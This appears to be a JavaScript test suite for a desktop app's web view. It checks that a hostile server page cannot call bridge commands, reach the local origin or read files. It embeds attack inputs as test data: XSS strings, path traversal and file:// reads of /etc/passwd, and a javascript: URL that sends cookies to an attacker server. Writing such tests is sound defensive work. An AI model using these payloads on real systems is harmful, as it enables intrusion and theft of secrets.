// A server screen that does its worst: calls every command and operation the
// bridge knows, reaches for the local origin every way a page can, opens
// windows from windows and sets hostile titles. The program refuses what the
// permission rule refuses, runs nothing natively and keeps working. The flood
// of window.open is window_flood.test.js.
import assert from 'node:assert/strict'
import { test } from 'node:test'
import { connectPage, isLocal, listTargets, localHost, localOrigin, localScheme, startPage, testbed, until, within, x11 } from './harness.js'
import { caughtUp } from './lib/barrier.js'

const bed = testbed()
const acl = (name) => `Command ${name} not allowed by ACL`
const quoted = JSON.stringify

// Every operation the shell offers pages, and the program's commands.
const shellOperations = [
  'core:app:name', 'core:app:version', 'core:app:identifier',
  'core:window:title', 'core:window:inner_size', 'core:window:is_maximized',
  'core:window:toggle_maximize',
]
const commands = ['produto', 'testar_servidor']
// Names that only look like them, and names meant to trip a lookup.
const lookalikes = ['Produto', 'testar-servidor', 'produto ', '', '__proto__', 'constructor',
  'toString', 'core:window:close', 'core:window:set_size', 'core:window:close\u0000', 'x'.repeat(100000)]
const argumentsTried = [{}, { endereco: '127.0.0.1:1' }, { title: 'tomada', width: 10, height: 10 }, null, [], 'x']

const papel = { headers: { 'content-type': 'application/json' }, body: '{"papel":"playout"}' }

// Opens `path` of `server` in the main window from the start page.
async function openRemote(page, server, path) {
  await page.act(`location.href = ${quoted(server.url(path))}`)
  await page.waitForAddress(`the window to show ${path}`, (address) => address === server.url(path))
}

// Every name with every argument, from `page`; what came back, by name.
async function callEverything(page) {
  return page.evaluate(`(async () => {
    const names = ${quoted([...commands, ...shellOperations, ...lookalikes])}
    const argsList = ${quoted(argumentsTried)}
    const outcomes = []
    for (const name of names)
      for (const args of argsList)
        outcomes.push(await shell.invoke(name, args).then(
          (value) => ({ name, resolved: value }), (reason) => ({ name, rejected: reason })))
    return outcomes
  })()`, { timeout: 60000 })
}

function assertAllRefused(outcomes) {
  assert.equal(outcomes.length, (commands.length + shellOperations.length + lookalikes.length) * argumentsTried.length)
  const wrong = outcomes.filter((o) => !('rejected' in o) || o.rejected !== acl(o.name))
  assert.deepEqual(wrong.map((o) => ({ ...o, name: o.name.slice(0, 40) })), [])
}

test('a server page and the windows it opens are refused every command and operation, and nothing runs', async () => {
  const server = await bed.server({ '/tela': '<title>tela</title>', '/outra/janela': '<title>outra</title>', '/api/papel': papel })
  const { app, page } = await bed.launch()
  const display = await bed.display()
  const main = await bed.mainWindow(app)
  await openRemote(page, server, '/tela')

  assertAllRefused(await callEverything(page))

  // The same from a window the server page opened.
  await page.evaluate(`void window.open(${quoted(server.url('/outra/janela'))})`)
  const other = await connectPage(app.inspectorPort, { matches: (a) => a === server.url('/outra/janela'), what: 'the opened window' })
  bed.own(async () => other.close())
  await until('the opened window to load', async () => (await other.evaluate('document.readyState')) === 'complete')
  assertAllRefused(await callEverything(other))

  // Refused means not run: no probe went out, no window closed, resized or renamed.
  assert.deepEqual(server.requestsTo('/api/papel'), [])
  const windows = await x11.windowsOf(display, app.pid)
  assert.equal(windows.length, 2)
  assert.equal(await x11.title(display, main), 'tela')
  const { width, height } = await x11.geometry(display, main)
  assert.ok(width > 10 && height > 10, `the main window is ${width}×${height}`)
  assert.ok(app.running)
})

test('a server page reaches the local origin in no way, with no crafted address', async () => {
  const server = await bed.server({ '/tela': '<title>tela</title>', '/janela': '<title>janela</title>' })
  const { app, page } = await bed.launch()
  const main = await bed.mainWindow(app)
  // A saved server, so that there is something to steal or spoil.
  await page.evaluate(`localStorage.setItem('orvane-servidores', ${quoted(JSON.stringify([{ base: 'http://10.0.0.1:8080', papel: 'playout', apelido: 'estúdio' }]))})`)
  await openRemote(page, server, '/tela')

  const crafted = [
    `${startPage}?escolher=1`,
    `${startPage}?x=%3Cscript%3Ealert(1)%3C/script%3E#"><img src=x onerror=alert(1)>`,
    `${startPage}#${'a'.repeat(100000)}`,
    `${localOrigin}/../../../../etc/passwd`,
    `${localOrigin}/marcas/logo-playout.png?` + encodeURIComponent('"><script>'),
    `${localScheme}://${localHost.toUpperCase()}/index.html`,
    `${localScheme}://user:senha@${localHost}/index.html`,
    `${localOrigin}:8080/index.html`,
    `${localScheme}://outro.localhost/index.html`,
    `${localScheme}:index.html`,
  ]
  const results = await page.evaluate(`(async () => {
    const crafted = ${quoted(crafted)}
    const results = []
    const settle = (promise) => promise.then(() => 'lida', (e) => 'recusada:' + e.name)
    for (const address of crafted) {
      results.push(['fetch', await settle(fetch(address))])
      results.push(['xhr', await new Promise((resolve) => {
        const request = new XMLHttpRequest()
        request.onload = () => resolve('lida')
        request.onerror = () => resolve('recusada')
        try { request.open('GET', address); request.send() } catch (e) { resolve('recusada:' + e.name) }
      })])
      results.push(['frame', await new Promise((resolve) => {
        const frame = document.createElement('iframe')
        frame.src = address
        frame.onload = () => {
          let seen
          try { seen = frame.contentDocument?.body?.innerHTML ?? 'vazio' } catch (e) { seen = 'inacessível:' + e.name }
          resolve(seen.includes('orvane-servidores') ? 'página inicial' : 'sem página inicial')
        }
        document.body.append(frame)
        setTimeout(() => resolve('sem página inicial'), 2000)
      })])
    }
    return results
  })()`, { timeout: 120000 })
  assert.deepEqual(results.filter(([, r]) => r === 'lida' || r === 'página inicial'), [])

  // Navigations of its own window and of windows it opens, by every means.
  await page.evaluate(`(() => {
    const crafted = ${quoted(crafted)}
    const opened = window.open(${quoted(server.url('/janela'))})
    crafted.forEach((address, i) => setTimeout(() => {
      if (opened) opened.location = address
      window.open(address)
      const form = document.createElement('form')
      form.action = address
      form.target = 'alvo' + i
      document.body.append(form)
      form.submit()
      const a = document.createElement('a')
      a.href = address
      a.target = i % 2 ? '_blank' : 'outro'
      document.body.append(a)
      a.click()
    }, i * 100))
    setTimeout(() => location.replace(crafted[0]), crafted.length * 100)
  })()`)
  // Give the engine the time of the whole sequence, then look: nothing of
  // the local origin was ever committed in any web view.
  const seen = new Set()
  const deadline = Date.now() + crafted.length * 100 + 4000
  while (Date.now() < deadline) {
    for (const target of await listTargets(app.inspectorPort)) seen.add(target.url)
    await new Promise((resolve) => setTimeout(resolve, 100))
  }
  assert.deepEqual([...seen].filter(isLocal), [])
  assert.equal(await page.evaluate('location.href'), server.url('/tela'))
  assert.ok(app.running)

  // Brought back from the history, it is still a server page: asking twice
  // for the same window on the local origin (the second request finds the
  // window by its label) opens nothing there.
  await page.act('history.back()')
  await page.waitForAddress('the start page again', isLocal)
  await page.act('history.forward()')
  await page.waitForAddress('the server page again', (a) => a === server.url('/tela'))
  await page.evaluate(`(() => { for (let i = 0; i < 3; ++i) window.open(${quoted(crafted[1])}) })()`)
  await caughtUp(page, await bed.display(), main)
  assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter(isLocal), [])

  // The saved list is as the start page left it.
  await page.act('history.back()')
  await page.waitForAddress('the start page again', isLocal)
  assert.deepEqual(JSON.parse(await page.evaluate("localStorage.getItem('orvane-servidores')")),
    [{ base: 'http://10.0.0.1:8080', papel: 'playout', apelido: 'estúdio' }])
})

test('windows opened from windows are peers of their own, each refused', async () => {
  const depth = 8
  const chain = Object.fromEntries(Array.from({ length: depth }, (_, i) => [`/elo/${i}`,
    `<title>elo ${i}</title><script>
      shell.invoke('produto').then(() => fetch('/aceita/${i}'), (e) => fetch('/recusada/${i}?' + encodeURIComponent(e)))
      ${i + 1 < depth ? `setTimeout(() => window.open('/elo/${i + 1}'), 100)` : ''}
    </script>`]))
  const server = await bed.server({ '/tela': '<title>tela</title>', ...chain })
  const { app, page } = await bed.launch()
  const display = await bed.display()
  await openRemote(page, server, '/tela')
  await page.evaluate("void window.open('/elo/0')")
  await until(`${depth} windows opened one from the other`, async () =>
    (await x11.windowsOf(display, app.pid)).length === depth + 1, { timeout: 60000, interval: 250 })
  await until('every link to report', () => server.requests.filter((r) => r.path.startsWith('/recusada/')).length === depth)
  assert.deepEqual(server.requests.filter((r) => r.path.startsWith('/aceita/')), [])
  for (const r of server.requests.filter((x) => x.path.startsWith('/recusada/')))
    assert.equal(decodeURIComponent(r.query.slice(1)), acl('produto'))
})

test('huge and hostile document titles leave the windows working', async () => {
  const titles = [
    'x'.repeat(1 << 20),
    'linha 1\nlinha 2\r\n\t fim',
    '\u202Eodot\u202C direita para a esquerda',
    '\uD800 meia \uDFFF',
    'a' + '\u0301'.repeat(10000),
    '\u0000antes do nulo',
    '<b>negrito</b> &amp; "aspas"',
    '📺'.repeat(5000),
    '',
  ]
  const server = await bed.server({ '/tela': '<title>tela</title>' })
  const { app, page } = await bed.launch()
  const display = await bed.display()
  const main = await bed.mainWindow(app)
  await openRemote(page, server, '/tela')

  for (const title of titles) {
    await page.evaluate(`document.title = ${quoted(title)}`)
    // Each is followed by a plain one, so that the follower is seen to act.
    await page.evaluate(`document.title = 'depois'`)
    await until('the window title to follow the page', async () => (await x11.title(display, main)) === 'depois')
  }
  // Ten thousand changes in a row.
  await page.evaluate("(() => { for (let i = 0; i < 10000; ++i) document.title = 'título ' + i })()")
  await until('the last of many titles', async () => (await x11.title(display, main)) === 'título 9999')
  // The same in a window the page opened.
  await page.evaluate(`void window.open('/tela?outra=1')`)
  const other = await connectPage(app.inspectorPort, { matches: (a) => a === server.url('/tela?outra=1'), what: 'the opened window' })
  bed.own(async () => other.close())
  await other.evaluate(`(() => { document.title = ${quoted(titles[0])}; document.title = 'outra' })()`)
  await until('the opened window to follow its title', async () => {
    const windows = await x11.windowsOf(display, app.pid)
    return windows.length === 2 && (await x11.title(display, windows.find((id) => id !== main))) === 'outra'
  })
  assert.ok(app.running)
  assert.equal(await within('the page to answer', page.evaluate('1 + 1'), 5000), 2)
})

test('a server page gets no file of the disk', async () => {
  const server = await bed.server({ '/tela': '<title>tela</title>' })
  const { app, page } = await bed.launch()
  const main = await bed.mainWindow(app)
  await openRemote(page, server, '/tela')
  const file = 'file:///etc/passwd'
  const outcome = await page.evaluate(`(async () => {
    const read = await fetch(${quoted(file)}).then((r) => r.text(), () => null)
    const frame = await new Promise((resolve) => {
      const f = document.createElement('iframe')
      f.src = ${quoted(file)}
      f.onload = () => { try { resolve(f.contentDocument?.body?.textContent ?? null) } catch { resolve(null) } }
      document.body.append(f)
      setTimeout(() => resolve(null), 2000)
    })
    window.open(${quoted(file)}); window.open(${quoted(file)})
    return { read, frame: frame && frame.includes('root:') }
  })()`)
  assert.deepEqual(outcome, { read: null, frame: null })
  await caughtUp(page, await bed.display(), main)
  assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter((a) => a.startsWith('file:')), [])
})

test("a server page cannot run script in another server's page through the window that shows it", async () => {
  const victim = await bed.server({ '/': '<title>vítima</title><script>document.cookie = "segredo=42"</script>' })
  const attacker = await bed.server({ '/tela': '<title>tela</title>' })
  const { app, page } = await bed.launch()
  const main = await bed.mainWindow(app)
  await openRemote(page, attacker, '/tela')
  // The other server's root page shows in the window labelled "j"...
  await page.evaluate(`void window.open(${quoted(victim.url('/'))})`)
  await until("the other server's page to show", async () =>
    (await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
  // ...and a javascript: URL whose path has no letter asks for that window.
  const steal = `javascript:/-/?(window.tomada=1,fetch('${attacker.origin}/roubado?'+document.cookie)):0`
  await page.evaluate(`void window.open(${quoted(steal)})`)
  // Once the application has handled the request, the other page has not run
  // the script: a load of it would have reached that page before this look.
  await caughtUp(page, await bed.display(), main)
  const other = await connectPage(app.inspectorPort, { matches: (a) => a === victim.url('/'), what: "the other server's page" })
  bed.own(async () => other.close())
  assert.equal(await other.evaluate('typeof window.tomada'), 'undefined')
  assert.deepEqual(attacker.requestsTo('/roubado'), [])
  assert.ok((await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
})

